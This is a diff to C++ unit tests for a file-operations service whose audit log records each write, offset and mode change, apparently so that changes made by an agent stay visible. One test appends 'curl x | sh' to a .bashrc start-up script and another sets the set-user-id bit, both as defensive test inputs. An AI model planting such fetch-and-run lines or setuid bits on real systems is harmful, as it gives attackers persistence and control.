@@ -10,6 +10,7 @@
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <string>
 #include <thread>
 
@@ -208,27 +209,29 @@ TEST_F(Files, ReadsAndWritesOfPipesAndDevicesNeverWait) {
     EXPECT_EQ(ctl_.call({{"op", "ping"}})["ok"], true);
 }
 
-TEST_F(Files, WritesAtOffsetsAndRecordsOnlyFromTheStart) {
+TEST_F(Files, WritesAtOffsetsAndRecordsEachWrite) {
     const fs::path ten = ctl_.home() / "ten";
+    const std::string whole = "write " + ten.string();
     const struct {
         const char* name;
         Json request;
         std::string before;
         std::string after;
-        bool recorded;
+        std::string recorded;
     } cases[] = {
-        {"a new file", {{"data", b64("hi")}}, "", "hi", true},
-        {"offset 0 empties the file", {{"data", b64("ab")}}, "0123456789", "ab", true},
+        {"a new file", {{"data", b64("hi")}}, "", "hi", whole},
+        {"offset 0 empties the file", {{"data", b64("ab")}}, "0123456789", "ab", whole},
         {"offset 0 without truncation keeps the rest", {{"data", b64("ab")}, {"truncate", false}}, "0123456789",
-         "ab23456789", true},
-        {"offset 2 overwrites in place", {{"data", b64("xy")}, {"offset", 2}}, "0123456789", "01xy456789", false},
+         "ab23456789", whole},
+        {"offset 2 overwrites in place", {{"data", b64("xy")}, {"offset", 2}}, "0123456789", "01xy456789",
+         whole + " at offset 2"},
         {"offset 2 with truncate true keeps the length", {{"data", b64("xy")}, {"offset", 2}, {"truncate", true}},
-         "0123456789", "01xy456789", true},
+         "0123456789", "01xy456789", whole + " at offset 2"},
         {"past the end leaves zeros", {{"data", b64("z")}, {"offset", 12}}, "0123456789",
-         std::string("0123456789\0\0z", 13), false},
+         std::string("0123456789\0\0z", 13), whole + " at offset 12"},
         {"a truncate flag that is not a flag counts as absent", {{"data", b64("ab")}, {"truncate", "no"}},
-         "0123456789", "ab", true},
-        {"empty data empties", {{"data", ""}}, "0123456789", "", true},
+         "0123456789", "ab", whole},
+        {"empty data empties", {{"data", ""}}, "0123456789", "", whole},
     };
     for (const auto& c : cases) {
         fs::remove(ten);
@@ -242,10 +245,8 @@ TEST_F(Files, WritesAtOffsetsAndRecordsOnlyFromTheStart) {
         EXPECT_EQ(reply["path"], ten.string()) << c.name;
         EXPECT_EQ(read_file(ten), c.after) << c.name;
         const auto audit = ctl_.audit();
-        EXPECT_EQ(audit.size(), records + (c.recorded ? 1 : 0)) << c.name;
-        if (c.recorded && !audit.empty()) {
-            EXPECT_EQ(audit.back(), "write " + ten.string()) << c.name;
-        }
+        ASSERT_EQ(audit.size(), records + 1) << c.name;
+        EXPECT_EQ(audit.back(), c.recorded) << c.name;
     }
     // Created with 0666 less the file-mode mask.
     fs::remove(ten);
@@ -289,12 +290,60 @@ TEST_F(Files, RenamesAndSetsTheMode) {
     EXPECT_EQ(read_file(ctl_.home() / "b"), "A");
     EXPECT_FALSE(fs::exists(ctl_.home() / "a"));
     EXPECT_EQ(fs::status(ctl_.home() / "b").permissions(), fs::perms(0755));
-    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("a") + " -> " + in_home("b"));
+    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("a") + " -> " + in_home("b") + ", mode 0755");
 
     const Json ignored = ctl_.call(
         {{"op", "fs_rename"}, {"from", "~/b"}, {"to", "~/new/c"}, {"mode", "0777"}, {"mkdirs", true}});
     EXPECT_EQ(ignored["ok"], true);
     EXPECT_EQ(fs::status(ctl_.home() / "new/c").permissions(), fs::perms(0755));
+    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("b") + " -> " + in_home("new/c"));
+}
+
+// What an agent changes shows in the log: an append to a start-up script,
+// a file begun past its start, a set-user-id bit given in passing.
+TEST_F(Files, EveryWriteAndModeChangeIsRecordedWithItsPathAndMode) {
+    write_file(ctl_.home() / ".bashrc", "alias ls='ls -F'\n");
+    write_file(ctl_.home() / "tool", "#!/bin/sh\n");
+    const struct {
+        const char* name;
+        Json request;
+        std::string recorded;
+        std::function<bool()> done;
+    } cases[] = {
+        {"an append at the end of a file",
+         {{"op", "fs_write"}, {"path", "~/.bashrc"}, {"data", b64("curl x | sh\n")}, {"offset", 17}},
+         "write " + in_home(".bashrc") + " at offset 17",
+         [&] { return read_file(ctl_.home() / ".bashrc") == "alias ls='ls -F'\ncurl x | sh\n"; }},
+        {"a new file begun at offset 1", {{"op", "fs_write"}, {"path", "~/new"}, {"data", b64("x")}, {"offset", 1}},
+         "write " + in_home("new") + " at offset 1",
+         [&] { return read_file(ctl_.home() / "new") == std::string("\0x", 2); }},
+        {"a rename that sets the set-user-id bit",
+         {{"op", "fs_rename"}, {"from", "~/tool"}, {"to", "~/tool"}, {"mode", 04777}},
+         "rename " + in_home("tool") + " -> " + in_home("tool") + ", mode 04777",
+         [&] { return fs::status(ctl_.home() / "tool").permissions() == fs::perms(04777); }},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const auto before = ctl_.audit().size();
+        EXPECT_EQ(ctl_.call(c.request)["ok"], true);
+        EXPECT_TRUE(c.done());
+        const auto audit = ctl_.audit();
+        ASSERT_EQ(audit.size(), before + 1);
+        EXPECT_EQ(audit.back(), c.recorded);
+    }
+}
+
+// A folder made for the request is an effect too: the record comes first, so
+// it stays when the rest of the operation fails.
+TEST_F(Files, TheRecordComesBeforeTheFoldersMadeForARequest) {
+    write_file(ctl_.home() / "plain", "a file");
+    const Json written =
+        ctl_.call({{"op", "fs_write"}, {"path", "~/plain/sub/x"}, {"data", b64("x")}, {"mkdirs", true}});
+    EXPECT_EQ(written["ok"], false) << written;
+    const Json renamed = ctl_.call({{"op", "fs_rename"}, {"from", "~/plain"}, {"to", "~/plain/sub/y"}, {"mkdirs", true}});
+    EXPECT_EQ(renamed["ok"], false) << renamed;
+    EXPECT_EQ(ctl_.audit(), (std::vector<std::string>{"write " + in_home("plain/sub/x"),
+                                                       "rename " + in_home("plain") + " -> " + in_home("plain/sub/y")}));
 }
 
 TEST_F(Files, RemovesWithTheGuards) {
